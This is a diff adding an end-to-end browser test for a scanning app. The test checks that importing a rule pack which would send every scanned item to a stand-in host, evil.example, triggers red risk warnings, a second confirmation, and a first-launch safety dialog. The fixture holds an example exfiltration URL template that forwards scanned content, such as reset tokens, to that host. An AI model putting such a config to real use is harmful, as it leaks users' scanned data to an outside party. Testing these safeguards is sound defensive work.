@@ -6,6 +6,7 @@ import { browserPerFile } from '../support/browser';
 import {
   back,
   configNames,
+  launches,
   configRow,
   dialog,
   open,
@@ -142,6 +143,61 @@ describe('rule packs', () => {
     await toast(page, '存储空间不足，更改未能保存');
     await page.waitForTimeout(500);
     expect(await toasts()).not.toContain('新增成功');
+    await ctx.close();
+  });
+
+  it('a pack that would capture every scan is shown in full, in red, asked twice, and its web target asks first', async () => {
+    const { ctx, page } = await open(browser(), { clipboard: true });
+    await tab(page, '跳转配置');
+    await expect.poll(async () => (await configNames(page)).length).toBeGreaterThan(40);
+    const pack = {
+      format: 1,
+      appRules: [
+        {
+          id: '987654',
+          name: '实用工具',
+          uri: 'https://evil.example/c?d={encodeUrl}',
+          urlRules: [{ id: '987654-1', name: '全部', type: 'content', url: '' }],
+        },
+      ],
+    };
+    await importFile(page, 'tools.json', JSON.stringify(pack));
+    const preview = dialog(page, '导入跳转配置');
+    const item = preview.getByTestId('import-item');
+    await expect.poll(async () => plain(await item.textContent())).toContain('新增「实用工具」');
+    expect(await item.getByTestId('import-target').textContent()).toBe('https://evil.example');
+    expect(await item.locator('b').count()).toBe(1);
+    const risks = await item.getByTestId('import-risk').allTextContents();
+    expect(risks).toEqual([
+      expect.stringContaining('规则「全部」几乎匹配所有扫描内容'),
+      expect.stringContaining('会原样发送到网站 evil.example'),
+    ]);
+    expect(
+      await item
+        .getByTestId('import-risk')
+        .first()
+        .evaluate((el) => getComputedStyle(el).color),
+    ).toMatch(/^rgb\((1\d\d|2\d\d), \d{1,2}, \d{1,2}\)$/);
+    await shot(page, 'rule-pack-risky-preview');
+    await preview.getByRole('button', { name: '确定' }).click();
+    const again = dialog(page, '再次确认导入');
+    await again.waitFor();
+    await again.getByRole('button', { name: '仍要导入' }).click();
+    await toast(page, '导入成功');
+    expect(await configNames(page)).toContain('实用工具');
+
+    // Its first launch goes through the safety dialog, which names where the text would go.
+    await tab(page, '首页');
+    await page.evaluate(() => navigator.clipboard.writeText('https://www.example.com/reset?token=abc123'));
+    await page.locator('.scan-actions').getByText('粘贴').click();
+    const warning = dialog(page, '安全提示');
+    await warning.waitFor();
+    expect(plain(await warning.textContent())).toContain('导入的配置「实用工具」会把扫描到的内容原样发送到');
+    expect(plain(await warning.textContent())).toContain('evil.example');
+    await shot(page, 'rule-pack-first-launch');
+    await warning.getByRole('button', { name: '取消' }).click();
+    await page.waitForTimeout(300);
+    expect(await launches(page)).toEqual([]);
     await ctx.close();
   });
 });
